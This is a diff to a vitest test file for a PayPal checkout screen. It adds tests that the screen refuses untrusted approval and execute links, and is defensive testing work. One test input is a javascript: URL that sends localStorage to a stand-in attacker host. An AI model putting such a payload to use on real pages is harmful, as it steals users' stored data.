@@ -1,6 +1,7 @@
 import { describe, expect, it } from 'vitest';
 import type { HttpTransport, TransportRequest } from '../http_transport';
 import { TransportError } from '../http_transport';
+import { S } from '../../generated/l10n';
 import { PaypalCheckout, type UsePaypalProps } from './paypal_checkout';
 import { kTokenRefused, kTokenUnreachable, PaypalServices, paypalRestBase } from './paypal_services';
 
@@ -102,9 +103,9 @@ describe('the PayPal screen\'s steps', () => {
   }
 
   it('is ready with the approval page once the token and the payment are there', async () => {
-    const { c, errors } = checkout({ status: 200, body: { access_token: 'T' } }, { status: 201, body: { links: [{ rel: 'approval_url', href: 'https://pp/ok' }] } });
+    const { c, errors } = checkout({ status: 200, body: { access_token: 'T' } }, { status: 201, body: { links: [{ rel: 'approval_url', href: 'https://rest.example/checkoutnow?token=1' }] } });
     await c.loadPayment();
-    expect([c.phase, c.checkoutAddress, c.executeAddress, c.accessToken]).toEqual(['ready', 'https://pp/ok', '', 'T']);
+    expect([c.phase, c.checkoutAddress, c.executeAddress, c.accessToken]).toEqual(['ready', 'https://rest.example/checkoutnow?token=1', '', 'T']);
     expect(errors).toEqual([]);
   });
 
@@ -126,9 +127,16 @@ describe('the PayPal screen\'s steps', () => {
     expect(c.stepFor('https://app.example/paypal/return.html?PayerID=X')).toEqual({ kind: 'none' });
   });
 
-  it('takes page messages only from the REST base\'s origin', () => {
-    const { c } = checkout();
-    expect(c.pageMessage('Carta rifiutata', 'https://rest.example')).toBe('Carta rifiutata');
-    expect(c.pageMessage('Carta rifiutata', 'https://evil.example')).toBeUndefined();
+  it.each([
+    ['a script approval link', 'javascript:fetch("https://evil.example/?"+localStorage)', ''],
+    ['an approval link on another site', 'https://evil.example/checkoutnow?token=1', ''],
+    ['an approval link over plain http', 'http://rest.example/checkoutnow?token=1', ''],
+    ['an execute link on another site', 'https://rest.example/checkoutnow?token=1', 'https://evil.example/v1/payments/payment/P/execute'],
+  ])('refuses %s in plain words and opens nothing', async (_name, approval, execute) => {
+    const links = [{ rel: 'approval_url', href: approval }, ...(execute ? [{ rel: 'execute', href: execute }] : [])];
+    const { c, errors } = checkout({ status: 200, body: { access_token: 'T' } }, { status: 201, body: { links } });
+    await c.loadPayment();
+    expect([c.phase, c.checkoutAddress]).toEqual(['failed', '']);
+    expect(errors).toEqual([S.current.payment_address_refused]);
   });
 });
